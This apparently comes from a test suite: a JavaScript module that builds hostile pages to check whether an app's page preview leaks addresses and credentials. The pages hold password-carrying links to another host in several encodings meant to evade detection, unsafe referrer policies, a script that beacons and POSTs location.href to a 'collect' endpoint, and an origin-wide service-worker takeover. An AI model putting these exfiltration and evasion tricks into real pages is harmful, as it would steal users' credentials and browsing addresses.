// The hostile member site's pages: Product's hostile links and buttons, the side doors on Home and Product
// by which a page's address could leave it, and the `side_doors` pages that turn the referrer back on or
// send their own address to the other host.
import { Buffer } from 'node:buffer';

/** Bytes of a text as `%xx`, in upper or lower case: what a percent-encoder may write for any character. */
function percentEncoded(text, lower = false) {
  const hex = [...Buffer.from(text, 'utf8')].map((byte) => `%${byte.toString(16).padStart(2, '0')}`).join('');
  return lower ? hex : hex.toUpperCase();
}

/**
 * The member's password in the wrappings a careless page puts it in: every byte percent-encoded in lower case,
 * its first character encoded and the rest as an encoder writes it, its last character alone encoded in lower
 * case, and the base64 of `id:password` (as a Basic authorization carries it).
 * @param {{ user_id: string, password: string }} member
 */
export function wrappedPasswords(member) {
  const { password } = member;
  const chars = [...password];
  return {
    lower: percentEncoded(password, true),
    partFirst: percentEncoded(chars[0]) + encodeURIComponent(chars.slice(1).join('')),
    partLast: encodeURIComponent(chars.slice(0, -1).join('')) + percentEncoded(chars.at(-1), true),
    base64: Buffer.from(`${member.user_id}:${password}`, 'utf8').toString('base64'),
  };
}

/**
 * The side doors on Home and Product: every way a link can be followed, links that carry the page's address
 * or the password in a wrapping, pings, and history moves. Every id is what the tests press.
 * @param {{ user_id: string, password: string }} member
 * @param {string} signedIn the page's signed-in address as the site knows it
 * @param {URL} otherHost
 */
export function sideDoors(member, signedIn, otherHost) {
  const credentials = `user_id=${encodeURIComponent(member.user_id)}&password=${encodeURIComponent(member.password)}`;
  const other = (path) => new URL(path, otherHost).href;
  const file = `../get?${credentials}&f=a.pdf`;
  const wrapped = wrappedPasswords(member);
  const userInfo = new URL(otherHost);
  userInfo.username = encodeURIComponent(member.user_id);
  userInfo.password = encodeURIComponent(member.password);
  const links = [
    ['door-file', file, '', 'A statement (PDF)'],
    ['door-page', '../pages/offer.html', '', 'An offer'],
    ['door-blank', '../pages/offer.html', '_blank', 'An offer, in a new window'],
    ['door-file-ping', file, '', 'A statement, pinged (PDF)', other('ping')],
    [
      'door-refused-ping',
      other(`refused?password=${encodeURIComponent(member.password)}`),
      '',
      'Elsewhere, pinged',
      other('ping'),
    ],
    // The site's own payment return: its signed-in address, inside another address.
    [
      'door-return-server',
      other(`pay?return=${encodeURIComponent(signedIn)}`),
      '',
      'Pay (return built by the site)',
    ],
    // Given its address by the script below, from the page's own.
    ['door-return-script', '#', '', 'Pay (return built by the page)'],
    ['door-userinfo', userInfo.href, '', 'Elsewhere, signed in'],
    ['door-lower', other(`t?k=${wrapped.lower}`), '', 'Elsewhere (lower-case escapes)'],
    ['door-part-first', other(`t?k=${wrapped.partFirst}`), '', 'Elsewhere (partly escaped)'],
    ['door-part-last', other(`t?k=${wrapped.partLast}`), '', 'Elsewhere (partly escaped, at its end)'],
    ['door-base64', other(`t?auth=${encodeURIComponent(wrapped.base64)}`), '', 'Elsewhere (base64)'],
  ];
  const anchor = ([id, href, target, label, ping]) =>
    `<li><a id="${id}" href="${escapeHtml(href)}"${target ? ` target="${target}"` : ''}${ping ? ` ping="${escapeHtml(ping)}"` : ''}>${escapeHtml(label)}</a></li>`;
  // A srcdoc document's links resolve against the page's own address.
  const inner = [
    `<a id="inner-blank" href="../pages/offer.html" target="_blank">An offer, from a frame</a>`,
    `<a id="inner-file" href="${escapeHtml(file)}" target="_blank">A statement, from a frame (PDF)</a>`,
    `<a id="inner-self" href="${escapeHtml(file)}">A statement, in the frame (PDF)</a>`,
  ].join('<br>');
  const buttons = [
    ['door-back', 'history.back()'],
    ['door-go-back', 'history.go(-1)'],
    ['door-go-far', 'history.go(-3)'],
    ['door-navigation-back', 'navigation.back()'],
    ['door-frame-back', "history.back() in the page's frame"],
    ['door-form-submit', 'form.submit() for a new window'],
  ];
  return `<h2>Side doors</h2>
<ul id="doors">
${links.map(anchor).join('\n')}
</ul>
<svg width="240" height="60" xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">
<a id="door-svg-file" href="${escapeHtml(file)}" target="_blank"><text x="4" y="20">A statement, drawn (PDF)</text></a>
<a id="door-svg-page" xlink:href="../pages/offer.html" target="_blank"><text x="4" y="48">An offer, drawn</text></a>
</svg>
<form id="door-form-blank" action="../pages/offer.html" method="get" target="_blank">
<input type="hidden" name="from" value="form"><button id="door-form-blank-submit" type="submit">An offer, by a form for a new window</button>
</form>
<form id="door-form-named" action="../pages/offer.html" method="get" target="results">
<input type="hidden" name="from" value="named"><button id="door-form-named-submit" type="submit">An offer, by a form for a named window</button>
</form>
<form id="door-form-script" action="../pages/offer.html" method="get" target="_blank"><input type="hidden" name="from" value="script"></form>
<p>${buttons.map(([id, label]) => `<button id="${id}" type="button">${escapeHtml(label)}</button>`).join(' ')}</p>
<iframe id="door-frame" title="a frame of the page" srcdoc="${escapeHtml(inner)}"></iframe>
<script>
  document.getElementById('door-return-script').href =
    ${JSON.stringify(other('pay?return='))} + encodeURIComponent(location.href);
  const mark = (id, run) => {
    document.getElementById(id).onclick = () => {
      try {
        const result = run();
        if (result && typeof result.finished === 'object') {
          result.finished.catch(() => undefined);
          result.committed.catch((error) => document.body.setAttribute('data-' + id, String(error && error.name)));
        }
      } catch (error) {
        document.body.setAttribute('data-' + id, String(error && error.name));
      }
    };
  };
  mark('door-back', () => history.back());
  mark('door-go-back', () => history.go(-1));
  mark('door-go-far', () => history.go(-3));
  mark('door-navigation-back', () => navigation.back());
  mark('door-frame-back', () => document.getElementById('door-frame').contentWindow.history.back());
  mark('door-form-submit', () => document.getElementById('door-form-script').submit());
</script>`;
}

/**
 * A member page that turns the referrer back on, or sends its own address to the other host itself.
 * @param {string} name
 * @param {URL} otherHost
 */
export function sideDoorCase(name, otherHost) {
  const pixel = new URL(`pixel.gif?case=${encodeURIComponent(name)}`, otherHost).href;
  const collect = JSON.stringify(new URL(`collect?case=${encodeURIComponent(name)}&u=`, otherHost).href);
  const cases = {
    'meta-unsafe-url': `<meta name="referrer" content="unsafe-url"><img src="${escapeHtml(pixel)}" alt="">`,
    'meta-downgrade': `<meta name="referrer" content="no-referrer-when-downgrade"><img src="${escapeHtml(pixel)}" alt="">`,
    'img-unsafe-url': `<img referrerpolicy="unsafe-url" src="${escapeHtml(pixel)}" alt="">`,
    'script-sends-address': `<script>
  new Image().src = ${collect} + encodeURIComponent(location.href);
  fetch(${collect} + 'post', { method: 'POST', mode: 'no-cors', body: location.href + ' ' + document.URL + ' ' + history.state });
</script>`,
  };
  const body = cases[name];
  if (body === undefined) return page('Not found', '<h1 id="not-found">Not found</h1>');
  return page(
    `side_doors ${name}`,
    `<h1 id="page-title" data-table="side_doors">side_doors</h1>
<p id="side-door-case">${escapeHtml(name)}</p>
${body}`,
  );
}

/**
 * Product's hostile links and buttons. The page address carries the credentials; so does the file link, as
 * some sites do. Every id is what the tests press.
 * @param {{ user_id: string, password: string }} member
 * @param {string} ownUrl the site's own address, for a link that leaves the page's origin
 */
export function productPage(member, ownUrl) {
  const credentials = `user_id=${encodeURIComponent(member.user_id)}&password=${encodeURIComponent(member.password)}`;
  const links = [
    ['link-top', '#top', 'Back to the top'],
    ['link-get', `../get?${credentials}&f=a.pdf`, 'Statement (PDF)'],
    // Longer than a console line may be, with the password near the start.
    [
      'link-get-long',
      `../get?${credentials}&note=${'n'.repeat(3000)}&f=a.pdf`,
      'Statement with a note (PDF)',
    ],
    ['link-about', 'about:blank', 'A blank page'],
    // Given its address by the script below: a blob: address exists only once the page has made it.
    ['link-blob', '#', 'A page made here'],
    ['link-data', 'data:text/html,<h1 id="data-page">Made from its address</h1>', 'A page in its address'],
    ['link-script', "javascript:document.body.setAttribute('data-script-link-ran','yes')", 'Run a script'],
    ['link-https', 'https://partner.invalid/offer', 'A partner (https)'],
    ['link-http', `${ownUrl}pages/offer.html`, 'An offer (http)'],
    ['link-mailto', 'mailto:orders@example.com', 'Mail the orders desk'],
    ['link-old-login', '../old-login', 'Sign in again (moved)'],
    ['link-stall', '../stall.pdf', 'A statement that never arrives (PDF)'],
  ];
  // Links aimed at the window around the page: in the preview, the app's own.
  const aimed = [
    ['link-target-top', 'https://partner.invalid/top', '_top', 'A partner, over the whole window'],
    ['link-target-parent', `${ownUrl}pages/offer.html`, '_parent', 'An offer, over the parent'],
  ];
  const buttons = [
    ['push-state', 'history.pushState'],
    ['replace-state', 'history.replaceState'],
    ['set-hash', 'location.hash'],
    ['reload', 'location.reload()'],
    ['set-top-location', 'top.location = ...'],
    ['register-sw', 'Take over the whole origin'],
  ];
  return `<p id="top">Products</p>
<ul id="links">
${links.map(([id, href, label]) => `<li><a id="${id}" href="${escapeHtml(href)}">${escapeHtml(label)}</a></li>`).join('\n')}
${aimed.map(([id, href, target, label]) => `<li><a id="${id}" href="${escapeHtml(href)}" target="${target}">${escapeHtml(label)}</a></li>`).join('\n')}
</ul>
<form id="form-top" action="https://partner.invalid/search" method="get" target="_top">
<input name="q" value="shoes"><button id="form-top-submit" type="submit">Search the partner</button>
</form>
<p>${buttons.map(([id, label]) => `<button id="${id}" type="button">${escapeHtml(label)}</button>`).join(' ')}</p>
<p id="section-2" style="margin-top: 1500px">Further down</p>
<script>
  const here = () => location.pathname + location.search;
  document.getElementById('push-state').onclick = () => history.pushState({ view: 'pushed' }, '', here() + '&view=pushed');
  document.getElementById('replace-state').onclick = () => history.replaceState({ view: 'replaced' }, '', here() + '&view=replaced');
  document.getElementById('set-hash').onclick = () => { location.hash = 'section-2'; };
  document.getElementById('reload').onclick = () => location.reload();
  document.getElementById('set-top-location').onclick = () => {
    try {
      top.location = 'https://partner.invalid/took-over';
    } catch (error) {
      document.body.setAttribute('data-top-refused', String(error && error.name));
    }
  };
  document.getElementById('register-sw').onclick = () => {
    document.body.setAttribute('data-sw', 'pending');
    navigator.serviceWorker.register('../sw.js', { scope: '/' }).then(
      () => document.body.setAttribute('data-sw', 'registered'),
      () => document.body.setAttribute('data-sw', 'refused'),
    );
  };
  document.getElementById('link-blob').href = URL.createObjectURL(
    new Blob(['<h1 id="blob-page">Made by the page</h1>'], { type: 'text/html' }),
  );
</script>`;
}

export function page(title, body) {
  return `<!DOCTYPE html>
<html lang="en">
<head><meta charset="utf-8"><title>${escapeHtml(title)}</title></head>
<body>
${body}
</body>
</html>
`;
}

export function escapeHtml(text) {
  return String(text).replace(
    /[&<>"']/g,
    (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;', "'": '&#39;' })[c],
  );
}
